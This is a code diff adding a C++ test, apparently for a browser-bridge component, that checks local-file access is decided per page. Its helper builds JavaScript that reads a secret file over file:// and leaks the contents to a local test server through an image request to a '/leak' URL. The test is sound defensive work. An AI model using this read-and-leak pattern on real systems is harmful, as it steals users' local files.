@@ -266,6 +266,50 @@ kiv.openFileDialog(t => { KivAPI.outlet('files', t); kiv.getDroppedFiles(f => { 
     EXPECT_EQ(os::testanswer_pending(), 1u);
 }
 
+// A script that reads a local file and, when it can, sends what it read to a
+// server on 127.0.0.1; it tells the box which of the two happened.
+std::string reader_script(const std::string &who, const std::string &secret, int port) {
+    return "var r = new XMLHttpRequest();"
+           "function told(what) { KivAPI.outlet('" + who + "', what); }"
+           "r.onload = function () {"
+           "  if (!r.responseText) { told('refused'); return; }"
+           "  new Image().src = 'http://127.0.0.1:" + std::to_string(port) + "/leak?d=' + encodeURIComponent(r.responseText);"
+           "  told('read');"
+           "};"
+           "r.onerror = function () { told('refused'); };"
+           "try { r.open('GET', 'file://" + secret + "'); r.send(); } catch (e) { told('refused'); }";
+}
+
+// File access is decided for each page: a trusted page may read local files,
+// and the outside page it goes on to may not (a server on 127.0.0.1 hears
+// nothing from it), even though the box's browser is the same.
+TEST_F(PageBridgeTest, APageATrustedPageGoesOnToReadsNoLocalFile) {
+    const std::string outside = test::make_temp_folder("kiv-bridge-outside");
+    const std::string secret = outside + "/secret.txt";
+    test::write_file(secret, "the secret");
+    test::HttpServer &server = test::shared_engine().proxy;
+    test::write_file(outside + "/visitor.html", page(reader_script("visitor", secret, server.port())));
+    const std::string visitor = "file://" + outside + "/visitor.html";
+    ASSERT_TRUE(open(trusted_page(reader_script("trusted", secret, server.port()) +
+                                  "KivAPI.outlet('done');"
+                                  "KivAPI.addHandler('go', function () { location.href = '" + visitor + "'; });")));
+    // The trusted page reads the file: the check below is not empty.
+    ASSERT_TRUE(wait_for("list trusted read"));
+    ASSERT_TRUE(test::run_until([&] {
+        for (const std::string &r : server.requests())
+            if (r.find("/leak?d=the%20secret") != std::string::npos) return true;
+        return false;
+    }));
+    const size_t before = server.requests().size();
+    object_method_typed(box, gensym("go"), 0, nullptr, nullptr);
+    ASSERT_TRUE(test::run_until([&] { return heard("list visitor refused") || heard("list visitor read"); }))
+        << ::testing::PrintToString(g_out);
+    EXPECT_FALSE(heard("list visitor read"));
+    // (A page that read the file asks for the image before it tells the box.)
+    const std::vector<std::string> requests = server.requests();
+    for (size_t i = before; i < requests.size(); ++i) EXPECT_EQ(requests[i].find("/leak"), std::string::npos) << requests[i];
+}
+
 // Frames below the main one: each has its own window.KivAPI, judged by its
 // own address (a page from the network inside a local page reaches no
 // dictionary), the box's messages reach every frame's handlers, and a
